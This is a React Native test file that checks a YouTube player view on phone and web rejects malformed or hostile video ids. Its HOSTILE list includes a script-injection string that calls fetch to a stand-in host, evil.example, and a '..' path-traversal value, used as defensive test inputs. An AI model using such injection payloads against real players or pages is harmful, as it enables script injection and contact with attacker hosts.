import { act, render, screen } from '@testing-library/react-native';
// The lint resolver prefers `.web` files, so it takes the phone module for its web twin here.
// eslint-disable-next-line import/no-duplicates
import { YouTubePlayerController, YouTubePlayerView } from './youtube_player';
// eslint-disable-next-line import/no-duplicates
import { YouTubePlayerView as WebPlayerView } from './youtube_player.web';

// Ids a hostile answer could carry: one breaks out of the phones' inline player script, one climbs
// out of the web embed's path.
const HOSTILE = ["x'});fetch('//evil.example');({a:'", '..', 'vid0000001', ''];
const GOOD = 'vid00000001';

// The web view listens for the embed's messages on `window` and names the page's origin, which
// React Native's test window lacks.
beforeAll(() => {
  const w = window as unknown as Record<string, unknown>;
  w.addEventListener ??= jest.fn();
  w.removeEventListener ??= jest.fn();
  w.location ??= { origin: 'http://127.0.0.1:8081' };
});
const OTHER = 'vid00000002';

describe.each([
  [
    'phone',
    YouTubePlayerView,
    () => screen.queryByTestId('youtube-iframe')?.props.videoId as string | undefined,
  ],
  [
    'web',
    WebPlayerView,
    () => screen.UNSAFE_queryAllByType('iframe' as never)[0]?.props.src as string | undefined,
  ],
] as const)('YouTubePlayerView on the %s', (_platform, View, shown) => {
  it.each(HOSTILE)('refuses the start id %j: an empty box, no player', (id) => {
    render(<View controller={new YouTubePlayerController(id)} width={320} height={180} />);
    expect(screen.getByTestId('youtube-player')).toHaveStyle({ width: 320, height: 180 });
    expect(shown()).toBeUndefined();
  });

  it('drops the player for a malformed id loaded later, and plays the next proper one', () => {
    const controller = new YouTubePlayerController(GOOD);
    render(<View controller={controller} width={320} height={180} />);
    expect(shown()).toContain(GOOD);
    act(() => controller.load(HOSTILE[0]));
    expect(shown()).toBeUndefined();
    act(() => controller.load(OTHER));
    expect(shown()).toContain(OTHER);
    expect(shown()).not.toContain('evil');
  });
});
